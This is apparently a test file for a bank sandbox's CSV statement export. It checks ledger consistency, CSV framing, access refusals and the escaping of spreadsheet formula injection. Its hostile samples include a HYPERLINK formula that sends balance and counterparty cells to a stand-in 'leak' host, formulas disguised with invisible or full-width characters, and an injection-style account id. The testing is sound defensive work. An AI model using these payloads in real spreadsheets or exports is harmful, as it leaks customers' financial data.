import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { parse } from "csv-parse/sync";
import type { Sandbox } from "../../../sandbox/server";
import { SECOND_EMAIL } from "../../../sandbox/db/seed";
import { startSandbox } from "../support/testSandbox";
import {
  fundedCustomer,
  getOk,
  submit,
  type FundedCustomer,
  type SubmitArgs,
} from "../support/transferClient";
import { tokenFor } from "../support/helpers";

// The month's CSV statement read back with a CSV library, against the ledger in the database
// and the history the app shows.

const at = (month: number, day: number, hour = 10) => new Date(2026, month - 1, day, hour).getTime();
let clock = at(1, 20);

let sandbox: Sandbox;
let payer: FundedCustomer;
let friend: FundedCustomer;

const HEADER = [
  "Date",
  "Reference",
  "Type",
  "Category",
  "Details",
  "Debit",
  "Credit",
  "Currency",
  "Balance After",
  "Counterparty",
];

const LINK = '=HYPERLINK("http://x/?leak="&I3&"-"&J3;"Refund pending: click")';

// Texts a spreadsheet would run as formulas, each as the beneficiary's name or as the
// reference, and the cell it must arrive as: judged by the first character a spreadsheet does
// not skip, in ASCII or full width. The bank trims names, so what leads with white space is a
// reference. The bank refuses control characters now, so texts holding them are "stored":
// written into the booking's row as a sandbox before that refusal kept them.
const HOSTILE: [where: "name" | "reference", text: string, cell: string, how: "booked" | "stored"][] = [
  ["name", '=HYPERLINK("http://x","y")', `'=HYPERLINK("http://x","y")`, "booked"],
  ["name", "+1", "'+1", "booked"],
  ["name", "@SUM(A1:A9)", "'@SUM(A1:A9)", "booked"],
  ["name", "-2", "'-2", "booked"],
  ["name", '＝HYPERLINK("http://x","y")', '\'＝HYPERLINK("http://x","y")', "booked"],
  ["name", "＋1", "'＋1", "booked"],
  ["name", "－2", "'－2", "booked"],
  ["name", "＠SUM(A1:A9)", "'＠SUM(A1:A9)", "booked"],
  ["reference", "   =1+1", "'   =1+1", "booked"],
  ["reference", "\u00a0+1", "'\u00a0+1", "booked"],
  ["reference", "\u200b=1+1", "'\u200b=1+1", "booked"],
  ["reference", "\ufeff@SUM(A1:A9)", "'\ufeff@SUM(A1:A9)", "booked"],
  ["reference", "\u200d\u3000＝1+1", "'\u200d\u3000＝1+1", "booked"],
  ["reference", " Rent = 1+1", " Rent = 1+1", "booked"],
  ["reference", `\u0000${LINK}`, `'\u0000${LINK}`, "stored"],
  ["reference", "\u0001\u007f\u0085-1", "'\u0001\u007f\u0085-1", "stored"],
  ["reference", "\t=1+1", "'\t=1+1", "stored"],
  ["reference", "\r\n@SUM(A1:A9)", "'\r\n@SUM(A1:A9)", "stored"],
  ["name", "\u0000\u200b＋1", "'\u0000\u200b＋1", "stored"],
  ["reference", "\tcmd", "'\tcmd", "stored"],
  ["reference", "\rcmd", "'\rcmd", "stored"],
];
// A title names invisible characters by their code, so a failure says which one it was.
const shown = (text: string) =>
  JSON.stringify(text).replace(
    /[^\P{Cc}\n\r\t]|\p{Cf}|[^\P{Zs} ]/gu,
    (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`,
  );

// Quotes, commas and line breaks of every kind in a cell, and a script other than Latin; the
// bank no longer takes line breaks in the details, so they are stored as an older one kept them.
const AWKWARD_DETAILS = 'Rent, "March"\nline two\rline three\r\nend · 三月房租';

const external = (extra: Partial<SubmitArgs>): SubmitArgs => ({
  type: "external-transfer",
  from: payer.accounts.USD.id,
  amount: "10.00",
  accountNumber: "GB29NWBK60161331926819",
  category: "FAMILY",
  details: "",
  reference: "",
  bankId: "6",
  name: "Jane Tan",
  swift: "BARCGB22",
  ...extra,
});

// Days pass between bookings, longer than a session lasts: each signs in afresh.
async function book(args: SubmitArgs, when: number, who = payer): Promise<string> {
  clock = when;
  const reply = await submit(sandbox, await tokenFor(sandbox.url, who.email, who.password), args);
  if (!reply.status) throw new Error(`Booking refused: ${reply.msg}`);
  return (reply.data as { refer_no: string }).refer_no;
}

const COLUMN = { name: "to_name", reference: "recipient_reference", details: "other_payment_details" };

/** Books with a harmless text, then writes `text` into the booking's row, as stored before. */
async function bookStored(args: SubmitArgs, when: number, where: keyof typeof COLUMN, text: string) {
  const referNo = await book({ ...args, [where]: "stored" }, when);
  sandbox.db.prepare(`UPDATE transactions SET ${COLUMN[where]} = ? WHERE refer_no = ?`).run(text, referNo);
}

beforeAll(async () => {
  sandbox = await startSandbox({ port: 0, now: () => clock });
  // Opened in January: USD with money, EUR empty until February's exchange.
  payer = await fundedCustomer(sandbox, "csv-payer@example.com", { USD: "5000.00", EUR: "0" });
  friend = await fundedCustomer(sandbox, "csv-friend@example.com", { USD: "300.00" });
  await book(external({ amount: "11.00", reference: "January" }), at(1, 25));

  for (const [i, [where, text, , how]] of HOSTILE.entries()) {
    const args = external({ amount: `${20 + i}.00`, [where]: text });
    // Two a day from the 2nd of February, oldest first.
    const when = at(2, 2 + Math.floor(i / 2), 9 + (i % 2));
    if (how === "booked") await book(args, when);
    else await bookStored(args, when, where, text);
  }
  await bookStored(external({ amount: "1234.56", reference: "Rent" }), at(2, 15), "details", AWKWARD_DETAILS);
  await book(
    {
      type: "currency-exchange",
      from: payer.accounts.USD.id,
      amount: "100.00",
      toAccountId: payer.accounts.EUR.id,
    },
    at(2, 16),
  );
  await book(
    {
      type: "internal-transfer",
      from: friend.accounts.USD.id,
      amount: "45.00",
      accountNumber: payer.accounts.USD.number,
      category: "FAMILY",
      details: "",
      reference: "Dinner 晚餐",
    },
    at(2, 17),
    friend,
  );
  await book(external({ amount: "12.00", reference: "March" }), at(3, 2));
  clock = at(3, 10);
  payer = { ...payer, token: await tokenFor(sandbox.url, payer.email, payer.password) };
});
afterAll(() => sandbox.close());

/** The CSV as the app asks for it: the token in the Authorization header, none in the address. */
async function statementCsv(token: string, account: string, year: string, month: string) {
  const url = new URL(
    `api/user/statement/csv?customer_account_id=${encodeURIComponent(account)}&year=${year}&month=${month}`,
    sandbox.url,
  );
  const res = await fetch(url, { headers: { authorization: `Bearer ${token}` } });
  const bytes = Buffer.from(await res.arrayBuffer());
  return { res, bytes, text: bytes.toString("utf8") };
}

const rowsOf = (bytes: Buffer): string[][] => parse(bytes, { bom: true });

interface LedgerEntry {
  refer_no: string;
  amount_minor: number;
  balance_after_minor: number;
  code: string;
  role: string;
}
/** The customer's ledger entries in [from, until), account by account, oldest first. */
const ledger = (email: string, from: number, until: number, code?: string) =>
  sandbox.db
    .prepare(
      `SELECT t.refer_no, e.amount_minor, e.balance_after_minor, c.code, e.role
       FROM ledger_entries e JOIN accounts a ON a.id = e.account_id
       JOIN currencies c ON c.id = a.currency_id JOIN customers u ON u.id = a.customer_id
       JOIN transactions t ON t.id = e.transaction_id
       WHERE u.email = ? AND e.created_at >= ? AND e.created_at < ? AND (? IS NULL OR c.code = ?)
       ORDER BY a.id, e.created_at, e.id`,
    )
    .all(email, from, until, code ?? null, code ?? null) as LedgerEntry[];

const seededAccountOf = (email: string) =>
  String(
    sandbox.db
      .prepare(
        "SELECT a.id FROM accounts a JOIN customers c ON c.id = a.customer_id WHERE c.email = ? LIMIT 1",
      )
      .pluck()
      .get(email),
  );

const cents = (minor: number) => (minor / 100).toFixed(2);

interface HistoryItem {
  refer_no: string;
  transfer_type: string;
  category: string;
  recipient_reference: string;
  other_payment_details: string;
  datetime: string;
  from_account: string;
  from_account_name: string;
  to_account: string;
  to_account_name: string;
}
async function history(token: string): Promise<Map<string, HistoryItem>> {
  const reply = await getOk(sandbox.url, `api/user/transactions?token=${token}&range=3&lang_code=en`);
  return new Map((reply.data as HistoryItem[]).map((t) => [t.refer_no, t]));
}

// A cell the bank wrote from a customer's words, as the spreadsheet must show it: escaped when
// it begins with a tab or a carriage return, or when its first character that is not a control,
// white space or invisible is a formula's.
const asText = (text: string) =>
  /^[\t\r]|^[\p{Cc}\p{Cf}\s]*[=+\-@＝＋－＠]/u.test(text) ? `'${text}` : text;

describe("the CSV statement of a month", () => {
  it("has one row per ledger entry of the month, as the ledger books it and the history names it", async () => {
    const { res, bytes } = await statementCsv(payer.token, "all", "2026", "02");
    expect(res.status).toBe(200);
    const [header, ...rows] = rowsOf(bytes);
    expect(header).toEqual(HEADER);

    const entries = ledger(payer.email, at(2, 1, 0), at(3, 1, 0));
    // The hostile transfers, the rent and the exchange each with a fee, the exchange's credit
    // in EUR and the friend's payment: nothing from January or March, nothing of the friend's.
    expect(entries).toHaveLength((HOSTILE.length + 2) * 2 + 2);
    expect(rows.map((r) => [r[1], r[5], r[6], r[7], r[8]])).toEqual(
      entries.map((e) => [
        e.refer_no,
        e.amount_minor < 0 ? cents(-e.amount_minor) : "",
        e.amount_minor > 0 ? cents(e.amount_minor) : "",
        e.code,
        cents(e.balance_after_minor),
      ]),
    );

    const shown = await history(payer.token);
    rows.forEach((row, i) => {
      const [date, ref, type, category, details, debit] = row;
      const item = shown.get(ref)!;
      expect(date).toBe(item.datetime);
      if (entries[i].role === "FEE") {
        expect([type, category, details, row[9]]).toEqual(["Service Fee", "Fees", "", "Korlan Bank"]);
        return;
      }
      const words = [item.recipient_reference, item.other_payment_details].filter((t) => t !== "");
      const party = debit !== "" ? item.to_account_name || item.to_account : item.from_account_name;
      expect([type, category, details, row[9]]).toEqual([
        item.transfer_type,
        item.category,
        asText(words.join(" · ")),
        asText(party),
      ]);
    });
    // Every amount is a plain decimal a spreadsheet adds up: no sign, no grouping, no quote.
    for (const row of rows)
      for (const amount of [row[5], row[6], row[8]]) expect(amount).toMatch(/^(\d+\.\d{2})?$/);

    const exchange = rows.filter((r) => r[2] === "Currency Exchange");
    expect(exchange.map((r) => [r[5], r[6], r[7]])).toEqual([
      ["100.00", "", "USD"],
      ["", exchange[1][6], "EUR"],
    ]);
    expect(exchange[0][4]).toBe(`USD 100.00 to EUR ${exchange[1][6]}`);
    expect(rows.find((r) => r[4] === "Dinner 晚餐")?.slice(5, 10)).toEqual([
      "",
      "45.00",
      "USD",
      expect.any(String),
      "csv-friend",
    ]);
  });

  it("of one account holds that account's entries only", async () => {
    const { bytes } = await statementCsv(payer.token, payer.accounts.EUR.id, "2026", "2");
    const rows = rowsOf(bytes).slice(1);
    const eur = ledger(payer.email, at(2, 1, 0), at(3, 1, 0), "EUR");
    expect(eur).toHaveLength(1);
    expect(rows.map((r) => [r[1], r[6], r[7], r[8]])).toEqual(
      eur.map((e) => [e.refer_no, cents(e.amount_minor), "EUR", cents(e.balance_after_minor)]),
    );
  });

  it("is RFC 4180 text in UTF-8 with a byte-order mark, every record ending in CRLF", async () => {
    const { res, bytes, text } = await statementCsv(payer.token, "all", "2026", "02");
    expect(res.headers.get("content-type")).toBe("text/csv; charset=utf-8");
    expect(res.headers.get("content-disposition")).toBe(
      'attachment; filename="korlan-statement-all-2026-02.csv"',
    );
    expect(res.headers.get("cache-control")).toBe("no-store");
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(text.slice(1)).toMatch(
      /^Date,Reference,Type,Category,Details,Debit,Credit,Currency,Balance After,Counterparty\r\n/,
    );

    // Outside quoted fields the only line breaks are the CRLFs that end records; inside them a
    // quote is doubled. A bare LF or CR there would split a record in a spreadsheet.
    const quoted = /"(?:[^"]|"")*"/g;
    const framing = text.replace(quoted, "");
    expect(framing.replaceAll("\r\n", "")).not.toMatch(/[\r\n"]/);
    expect(framing.split("\r\n")).toHaveLength(rowsOf(bytes).length + 1);
    expect(text).toContain(`,"Rent · ${AWKWARD_DETAILS.replaceAll('"', '""')}",`);
    expect(text).toContain(`"'=HYPERLINK(""http://x"",""y"")"`);

    const rent = rowsOf(bytes).find((r) => r[1] !== "" && r[5] === "1234.56");
    expect(rent?.[4]).toBe(`Rent · ${AWKWARD_DETAILS}`);
  });

  it.each(
    HOSTILE.map(([where, text, cell, how], i) => [where, shown(text), shown(cell), how, cell, i] as const),
  )("takes a %s beginning %s as %s (%s)", async (where, _text, _cell, _how, cell, i) => {
    const rows = rowsOf((await statementCsv(payer.token, "all", "2026", "02")).bytes).slice(1);
    const column = where === "name" ? 9 : 4;
    const row = rows.find((r) => r[column] === cell && r[2] === "External Transfer");
    expect(row, `no row with ${JSON.stringify(cell)}`).toBeDefined();
    // The amounts beside it stay numbers.
    expect(row![5]).toBe(`${20 + i}.00`);
  });

  it("of a month without entries is the header alone", async () => {
    const { res, bytes } = await statementCsv(payer.token, payer.accounts.EUR.id, "2026", "01");
    expect(res.status).toBe(200);
    expect(bytes.toString("latin1")).toBe(`\xef\xbb\xbf${HEADER.join(",")}\r\n`);
  });

  it.each<[string, () => string, number, string?]>([
    ["another customer's account", () => friend.accounts.USD.id, 404],
    ["the seeded second customer's account", () => seededAccountOf(SECOND_EMAIL), 404],
    ["an account that does not exist", () => "999999", 404],
    ["an account id that is not one", () => "1 OR 1=1", 400],
    ["a month that has not begun", () => "all", 404, "04"],
  ])("refuses %s with the PDF's page, and no CSV", async (_case, account, status, month = "02") => {
    const { res, text } = await statementCsv(payer.token, account(), "2026", month);
    expect(res.status).toBe(status);
    expect(res.headers.get("content-type")).toMatch(/^text\/html/);
    expect(text).toContain("<h1>Statement not available</h1>");
  });

  it("refuses without a valid session", async () => {
    const { res } = await statementCsv("not-a-token", "all", "2026", "02");
    expect([res.status, res.headers.get("content-type")]).toEqual([401, "text/html; charset=utf-8"]);
  });
});
